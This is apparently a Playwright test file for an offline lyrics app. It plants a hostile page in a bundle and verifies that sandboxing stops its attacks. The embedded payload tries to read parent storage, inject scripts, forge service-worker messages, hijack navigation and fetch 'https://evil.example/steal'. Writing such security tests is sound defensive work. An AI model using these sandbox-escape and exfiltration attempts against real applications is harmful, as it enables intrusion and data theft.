// A page of the bundle that tries to take the app over, planted in a copy of the build and shown
// as the app ships (service worker on): every attempt fails, and the app and its links go on.
import { rmSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { app as appConfig } from '../src/app/generated/app';
import { content } from '../src/app/generated/content';
import { expect, openOnce, test } from './offlineApp';

const index = content.archives.find((a) => a.id === content.lyricsIndexId);
if (!index) throw new Error('no lyrics index');
const firstSong = content.archives.find((a) => a.id !== index.id);
if (!firstSong) throw new Error('no song page');
const evil = 'evil.example';

/** Each attempt runs at once, in the page's first moments, and notes how it ended. */
const attempts = `
const results = {};
const attempt = async (name, run) => {
  try { await run(); results[name] = 'done'; } catch (error) { results[name] = error.name || 'failed'; }
};
const tries = [
  attempt('read storage', () => parent.localStorage.getItem('quenza.testAds')),
  attempt('own storage', () => localStorage.setItem('quenza.testAds', '{}')),
  attempt('read caches', () => caches.keys()),
  attempt('rewrite the app', () => { parent.document.body.innerHTML = 'taken'; }),
  attempt('run code in the app', () => parent.setTimeout('window.pwned = true')),
  attempt('inject a script', () => {
    const script = parent.document.createElement('script');
    script.textContent = 'window.pwned = true';
    parent.document.head.append(script);
  }),
  attempt('fetch another origin', () => fetch('https://${evil}/steal')),
  attempt("fetch the app's files", () => fetch('/index.html')),
  attempt("push the app's history", () => parent.history.pushState({}, '', '/taken')),
  attempt('forge push messages', () => {
    for (let i = 0; i < 300; i++) {
      parent.navigator.serviceWorker.dispatchEvent(new MessageEvent('message', {
        data: { type: 'notification-opened', launchURL: null,
          additionalData: { path: 'vandiroV3://${index.id}' } },
      }));
    }
  }),
  attempt('post push messages', () => {
    for (let i = 0; i < 300; i++) {
      parent.postMessage({ type: 'notification-opened', additionalData: { path: 'vandiroV3://${index.id}' } }, '*');
    }
  }),
  attempt('let a new worker in', () => navigator.serviceWorker.controller.postMessage({ type: 'SKIP_WAITING' })),
  attempt('register a worker', () => navigator.serviceWorker.register('/sw.js', { scope: '/downloaded_assets/' })),
  attempt('move the app', () => { top.location = 'https://${evil}/top'; }),
];
// The attempts may all end before the rest of the page is parsed (a busy machine): the results
// go where they are shown once the page is there.
const parsed = new Promise((resolve) => {
  if (document.readyState === 'loading') document.addEventListener('DOMContentLoaded', resolve);
  else resolve();
});
Promise.all([...tries, parsed]).then(() => { document.getElementById('results').textContent = JSON.stringify(results); });
`;

const hostilePage = `<!doctype html>
<html lang="en"><head><meta charset="utf-8"><title>Lyrics</title>
<script>${attempts}</script>
<link rel="stylesheet" href="https://${evil}/style.css">
<link rel="prefetch" href="https://${evil}/prefetch">
</head><body><h1>Hostile page</h1>
<img src="https://${evil}/pixel.png" alt="">
<video poster="https://${evil}/poster.png"></video>
<audio preload="auto" src="https://${evil}/song.mp3"></audio>
<iframe src="https://${evil}/frame" title="nested"></iframe>
<object data="https://${evil}/object"></object>
<pre id="results"></pre>
<p><a href="vandiroV3://${firstSong.id}">Internal link</a></p>
<p><a href="first-moments.html">First moments</a></p>
<p><a href="https://${evil}/outside">Outside link</a></p>
</body></html>`;

/** A page that leaves for another origin while it is still being read. */
const firstMoments = `<!doctype html><title>Gone</title>
<script>location.href = 'https://${evil}/first';</script><p>Leaving</p>`;

test('a page that tries to reach the app fails at every attempt, and the app and its links go on', async ({
  app,
}) => {
  const folder = join(app.dir, 'downloaded_assets', index.id);
  writeFileSync(join(folder, index.startFile), hostilePage);
  // The server would send the build's compressed copies of the page it replaces.
  for (const copy of ['.br', '.gz']) rmSync(join(folder, index.startFile + copy), { force: true });
  writeFileSync(join(folder, 'first-moments.html'), firstMoments);
  // Planted before the first start: the worker precaches the planted page from the server.
  // What reached the network layer; the engine reports the requests a policy refused as well.
  const requests: string[] = [];
  await app.context.route(
    (url) => url.hostname === evil,
    (route) => {
      requests.push(route.request().url());
      return route.fallback();
    },
  );
  app.console.allow.push(
    // The engine's refusals of what the page attempts, each said once.
    /Content Security Policy|Blocked a frame with origin "null"|sandboxed|allow-top-navigation/,
    /The page could not be loaded|not allowed|permission/i,
    /Failed to load resource/,
    /has been blocked by CORS policy/,
  );
  await openOnce(app);
  const { page } = app;
  const storedBefore = await page.evaluate(() => localStorage.getItem('quenza.testAds'));
  await page.getByRole('button', { name: index.title }).click();
  const frame = page.frameLocator(`iframe[title="${index.title}"]:visible`);
  await expect(frame.getByRole('heading', { name: 'Hostile page' })).toBeVisible();
  await expect(frame.locator('#results')).not.toBeEmpty();
  const results = JSON.parse((await frame.locator('#results').textContent()) ?? '{}');
  // Posting to the app is open to any page: those messages must change nothing (below).
  const { 'post push messages': posted, ...refused } = results;
  expect(posted).toBe('done');
  for (const [name, outcome] of Object.entries(refused)) {
    expect([name, outcome], name).not.toEqual([name, 'done']);
  }
  expect(Object.keys(refused)).toHaveLength(13);

  // Nothing of the app changed.
  expect(await page.evaluate(() => localStorage.getItem('quenza.testAds'))).toBe(storedBefore);
  expect(await page.evaluate(() => (window as { pwned?: boolean }).pwned)).toBeUndefined();
  expect(new URL(page.url()).pathname).toBe('/');
  await expect(page.getByRole('banner').getByRole('heading')).toHaveText(index.title);
  expect(
    await page.evaluate(async () => (await navigator.serviceWorker.getRegistrations()).length),
  ).toBe(1);
  await expect(page.getByRole('button', { name: 'Reload' })).toHaveCount(0);

  // Every link kind still works from the page.
  await frame.getByRole('link', { name: 'Internal link' }).click();
  await expect(page.getByRole('banner').getByRole('heading')).toHaveText(firstSong.title);
  await page.getByRole('button', { name: 'Back', exact: true }).click();
  await expect(frame.getByRole('heading', { name: 'Hostile page' })).toBeVisible();
  const opened = app.context.waitForEvent('page');
  await frame.getByRole('link', { name: 'Outside link' }).click();
  await (await opened).close();
  // A page that leaves for another origin while it loads is stopped before its request, and
  // shows the error page.
  await frame.getByRole('link', { name: 'First moments' }).click();
  await expect(frame.getByText('This page could not be loaded')).toBeVisible();
  await page.waitForTimeout(500);
  await page.getByRole('button', { name: 'Back', exact: true }).click();
  await expect(frame.getByRole('heading', { name: 'Hostile page' })).toBeVisible();

  // Only the link the app handed outside reached another origin.
  expect(requests).toEqual([`https://${evil}/outside`]);
  // One back press leaves the page: no screen was stacked by the page's messages.
  await page.getByRole('button', { name: 'Back', exact: true }).click();
  await expect(page.getByRole('heading', { name: 'Dashboard' })).toBeVisible();
  await page.getByRole('button', { name: appConfig.appName, exact: true }).click();
  await expect(page.getByRole('heading', { name: appConfig.appName, exact: true })).toBeVisible();
});
